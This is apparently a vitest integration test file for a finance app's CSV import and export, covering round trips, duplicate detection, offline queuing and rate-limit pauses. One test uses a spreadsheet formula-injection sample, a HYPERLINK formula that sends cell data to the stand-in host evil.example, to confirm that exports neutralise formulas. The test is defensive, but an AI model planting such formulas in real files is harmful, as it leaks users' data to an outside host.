import { ROUTE_PATHS } from '@kuvel/contract/route_paths';
import { firstValueFrom } from 'rxjs';
import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { FINANCIAL_DATA_BOXES } from '../../../data/local/local_boxes.ts';
import { batchWriteThrough } from '../../../data/repositories/batch_write_through.ts';
import { LocalTransactionRepository } from '../../../data/repositories/local_transaction_repository.ts';
import {
  openSyncTestDevice,
  type SyncTestDevice,
} from '../../../data/repositories/sync_device_test_support.ts';
import { SyncBatchApi } from '../../../data/sync/sync_batch_api.ts';
import { Category } from '../../../domain/models/category.ts';
import { Transaction } from '../../../domain/models/transaction.ts';
import { DateTime } from '../../../platform/date_time.ts';
import { box } from '../../../platform/store/default_box_store.ts';
import {
  type BackendUnderTest,
  startBackendUnderTest,
} from '../../../testing/backend_under_test.ts';
import { remoteCategoryWordProposals } from './category_word_proposals.ts';
import { type CsvImport, createCsvImport } from './csv_import.ts';
import { transactionsCsv } from './transactions_csv.ts';

let backend: BackendUnderTest;
beforeAll(async () => {
  backend = await startBackendUnderTest();
});
afterAll(() => backend?.close());

let device: SyncTestDevice;
beforeEach(async () => {
  device = await openSyncTestDevice(backend);
  await device.categories.ensureDefaults();
});
afterEach(() => device.close());

/**
 * Mirrors the wiring of `csvImportProvider` with two hooks for tests: `pause` replaces the real
 * wait, and `beforeBatch` runs right before each batch is sent, including when the same batch is
 * sent again.
 */
function importerOf(
  d: SyncTestDevice,
  options: { pause?: (ms: number) => Promise<void>; beforeBatch?: () => void } = {},
): CsvImport {
  const local = new LocalTransactionRepository();
  const batchApi = new SyncBatchApi(d.network.api);
  return createCsvImport({
    transactions: d.transactions,
    categories: d.categories,
    wordProposals: remoteCategoryWordProposals(d.network.api),
    writeTransactions: (writes) => {
      options.beforeBatch?.();
      return batchWriteThrough(d.outbox, batchApi, writes, (values) => local.upsertAll(values));
    },
    pause: options.pause,
  });
}

const bytesOf = (text: string) => new TextEncoder().encode(text);

/** Opens the file with the guessed mapping, previews it and imports the rows marked new. */
async function importFile(text: string, progress: number[][] = []) {
  const importer = importerOf(device);
  const draft = importer.open('movimientos.csv', bytesOf(text));
  const preview = await importer.preview(draft.table, draft.mapping, draft.formats);
  const chosen = preview.rows.filter((r) => r.status === 'new');
  const summary = await importer.run(chosen, (done, total) => progress.push([done, total]));
  return { preview, summary };
}

/** What a movement is, as the user sees it: everything but its id. */
async function movementsOnBackend() {
  // Categories are compared by name because an import creates a missing one under an `imp-cat-`
  // id, not the id it had before the erase.
  const categories = await device.remoteCategories.getAll();
  const names = new Map(categories.map((c) => [c.id, c.name]));
  // Local time cut to 16 characters, such as `2026-03-05T08:15`, drops the seconds; sorting by
  // date and amount gives both sides of a comparison the same order.
  const list = await device.remoteTransactions.getAll({});
  return list
    .map((t) => ({
      date: t.date.toLocal().toIso8601String().slice(0, 16),
      type: t.type,
      amount: t.amount,
      category: names.get(t.categoryId),
      title: t.title,
      notes: t.notes,
    }))
    .sort((a, b) => `${a.date}${a.amount}`.localeCompare(`${b.date}${b.amount}`));
}

async function exportCsv(): Promise<string> {
  const categories = await firstValueFrom(device.categories.watchAll());
  return transactionsCsv(
    await device.transactions.getAll(),
    new Map(categories.map((c) => [c.id, c.name])),
  );
}

/**
 * The first two rows differ in their id and hour alone, 08:15 and 09:15, so the import has to keep
 * both instead of merging them. The notes carry quotes, a semicolon and a line break, characters
 * that need care in a CSV.
 */
async function seed() {
  await device.categories.upsert(new Category({ id: 'pets', name: 'Mascotas' }));
  const rows: [number, number, 'expense' | 'income', string, string | null, string | null][] = [
    [5, 45000, 'expense', 'pets', 'Concentrado', 'dijo "gracias"; bien'],
    [5, 45000, 'expense', 'pets', 'Concentrado', 'dijo "gracias"; bien'],
    [6, 3200000, 'income', 'category_other', 'Quincena', null],
    [7, 12500, 'expense', 'category_other', null, 'línea uno\nlínea dos'],
  ];
  for (const [i, [day, amount, type, categoryId, title, notes]] of rows.entries()) {
    await device.transactions.add(
      new Transaction({
        id: `seed-${i}`,
        type,
        amount,
        date: DateTime.local(2026, 3, day, 8 + i, 15),
        categoryId,
        title,
        notes,
      }),
    );
  }
}

/**
 * Both sides have to be emptied: movements left on the device would make the rows of the file
 * count as duplicates, and they would not be imported.
 */
async function eraseEverything() {
  await device.network.api.deleteRaw(ROUTE_PATHS.myData);
  for (const name of FINANCIAL_DATA_BOXES) await box(name).clear();
  await device.categories.ensureDefaults();
}

describe('importing a CSV export', () => {
  it('brings back the same movements after an erase, and a second import adds nothing', async () => {
    await seed();
    const before = await movementsOnBackend();
    const file = await exportCsv();
    await eraseEverything();
    expect(await movementsOnBackend()).toEqual([]);

    const progress: number[][] = [];
    const first = await importFile(file, progress);
    expect(first.preview.problems).toEqual([]);
    expect(first.summary).toEqual({ imported: 4, queued: 0, notImported: [] });
    // Four rows fit in one batch, so a single step follows the opening `[0, 4]`.
    expect(progress).toEqual([
      [0, 4],
      [4, 4],
    ]);
    expect(await movementsOnBackend()).toEqual(before);
    expect((await device.transactions.getAll()).length).toBe(4);

    const second = await importFile(file);
    expect(second.preview.rows.map((r) => r.status)).toEqual(Array(4).fill('imported'));
    // `importFile` passes on the rows marked new, and here there are none.
    expect(second.summary.imported).toBe(0);
    // Even rows sent again keep their ids: the backend updates, it does not add.
    await importerOf(device).run(second.preview.rows, () => {});
    expect(await movementsOnBackend()).toEqual(before);
    // The category id is derived from the name, so sending the rows again does not add a second
    // `Mascotas`.
    expect(
      (await device.remoteCategories.getAll()).filter((c) => c.name === 'Mascotas'),
    ).toHaveLength(1);
  });

  it('marks the rows of an export as likely duplicates while the movements are still stored', async () => {
    await seed();
    // All four rows are marked as duplicates, so `importFile` has nothing new to send and the
    // backend still holds the 4 it had.
    const { preview } = await importFile(await exportCsv());
    expect(preview.rows.map((r) => r.status)).toEqual(Array(4).fill('duplicate'));
    expect(await movementsOnBackend()).toHaveLength(4);
  });

  it('keeps titles a spreadsheet would run as formulas, as they were, through export and import', async () => {
    const titles = ['=HYPERLINK("https://evil.example/?d="&A1,"Ver")', "'+57 300", '-5%', '@x'];
    for (const [i, title] of titles.entries()) {
      await device.transactions.add(
        new Transaction({
          id: `formula-${i}`,
          type: 'expense',
          amount: 1_000 * (i + 1),
          date: DateTime.local(2026, 3, 5, 8 + i, 0),
          categoryId: 'category_other',
          title,
          notes: '=nota',
        }),
      );
    }
    const before = await movementsOnBackend();
    const file = await exportCsv();
    // Only the amounts start with "-", and they are numbers.
    expect(file).not.toMatch(/(^|;)"?([=+@]|-\D)/m);
    const whileStored = await importFile(file);
    expect(whileStored.preview.rows.map((r) => r.status)).toEqual(Array(4).fill('duplicate'));

    await eraseEverything();
    await importFile(file);
    expect(await movementsOnBackend()).toEqual(before);
    expect(before.map((m) => m.title)).toEqual(titles);
  });

  it('stores and queues the rows offline; they reach the backend when the connection returns', async () => {
    const file =
      'Fecha;Descripción;Valor\n02/01/2026;UBER TRIP;-18.500\n03/01/2026;PAGO NOMINA;$ 3.200.000\n';
    const importer = importerOf(device);
    const draft = importer.open('banco.csv', bytesOf(file));
    device.network.offline = true;
    const preview = await importer.preview(draft.table, draft.mapping, draft.formats);
    const summary = await importer.run(preview.rows, () => {});
    expect(summary).toEqual({ imported: 0, queued: 2, notImported: [] });
    expect((await device.transactions.getAll()).map((t) => t.amount).sort()).toEqual([
      18500, 3200000,
    ]);
    device.network.offline = false;
    expect(await device.outbox.syncPendingChanges()).toBe('completed');
    expect((await movementsOnBackend()).map((m) => [m.type, m.amount, m.title])).toEqual([
      ['expense', 18500, 'UBER TRIP'],
      ['income', 3200000, 'PAGO NOMINA'],
    ]);
  });

  it('proposes categories by the everyday words of the voice drafts when online', async () => {
    const file =
      'Fecha;Descripción;Valor\n02/01/2026;UBER TRIP;-18.500\n03/01/2026;REF 123;-1.000\n';
    const importer = importerOf(device);
    const draft = importer.open('banco.csv', bytesOf(file));
    const preview = await importer.preview(draft.table, draft.mapping, draft.formats);
    const names = new Map(preview.categories.map((c) => [c.id, c.name]));
    expect(
      preview.rows.map((r) => (r.category.kind === 'existing' ? names.get(r.category.id) : null)),
    ).toEqual(['Transporte', 'Otros']);
  });

  it('waits when the backend asks for a pause, says so in the progress, then goes on', async () => {
    const file =
      'Fecha;Descripción;Valor\n02/01/2026;TINTO;-2.500\n03/01/2026;ARRIENDO;-1.200.000\n';
    const pauses: number[] = [];
    let batches = 0;
    const importer = importerOf(device, {
      pause: async (ms) => {
        pauses.push(ms);
      },
      // The first batch is answered "too many requests".
      beforeBatch: () => {
        if (batches++ === 0) device.network.failNextWith(429);
      },
    });
    const draft = importer.open('banco.csv', bytesOf(file));
    const preview = await importer.preview(draft.table, draft.mapping, draft.formats);
    const progress: unknown[][] = [];
    const summary = await importer.run(preview.rows, (...step) => progress.push(step));
    expect(summary).toEqual({ imported: 2, queued: 0, notImported: [] });
    expect(pauses).toEqual([10_000]);
    expect(progress).toEqual([
      [0, 2],
      [0, 2, true],
      [2, 2],
    ]);
    expect(device.outboxStore.length).toBe(0);
  });
});
